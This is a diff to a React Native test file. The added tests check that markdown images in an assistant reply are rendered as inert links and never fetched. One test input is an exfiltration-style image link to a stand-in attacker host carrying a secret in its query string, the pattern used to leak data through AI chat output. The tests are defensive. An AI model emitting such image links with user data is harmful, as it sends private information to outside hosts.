@@ -1,5 +1,5 @@
 import { act, fireEvent, screen } from '@testing-library/react-native';
-import { Linking, Text } from 'react-native';
+import { Image, Linking, Text } from 'react-native';
 
 import { renderUi } from '@/ui/testing/render';
 import { darkColors, lightColors, useThemeStore } from '@/ui/theme';
@@ -64,6 +64,44 @@ describe('MarkdownMessage', () => {
     fireEvent.press(links[0]);
     expect(openURL).toHaveBeenCalledWith('https://a.example/x');
     expect(screen.getByText('bad')).toBeTruthy();
+  });
+});
+
+describe('images in a reply', () => {
+  it.each([
+    [
+      'an image from an outside address',
+      '![chart](https://evil.example/leak?d=secret)',
+      'Image: chart',
+      'https://evil.example/leak?d=secret',
+    ],
+    [
+      'an image inside a link',
+      '[![logo](https://img.example/x.png)](https://site.example/)',
+      'Image: logo',
+      'https://site.example/',
+    ],
+    [
+      'an image without alt text',
+      '![](https://img.example/y.png)',
+      'Image: untitled',
+      'https://img.example/y.png',
+    ],
+  ])('draws %s as a link and fetches nothing', (_, content, label, opened) => {
+    const getSize = jest.spyOn(Image, 'getSize').mockImplementation(() => undefined);
+    renderUi(<MarkdownMessage content={`Here it is:\n\n${content}`} isUser={false} />);
+    expect(screen.UNSAFE_queryAllByType(Image)).toHaveLength(0);
+    expect(getSize).not.toHaveBeenCalled();
+    getSize.mockRestore();
+    fireEvent.press(screen.getByRole('link', { name: label }));
+    expect(openURL).toHaveBeenCalledWith(opened);
+  });
+
+  it('leaves an image of another scheme inert', () => {
+    renderUi(<MarkdownMessage content={'![x](data:image/png;base64,AAAA)'} isUser={false} />);
+    expect(screen.UNSAFE_queryAllByType(Image)).toHaveLength(0);
+    expect(screen.queryAllByRole('link')).toHaveLength(0);
+    expect(screen.getByText('Image: x')).toBeTruthy();
   });
 });
 
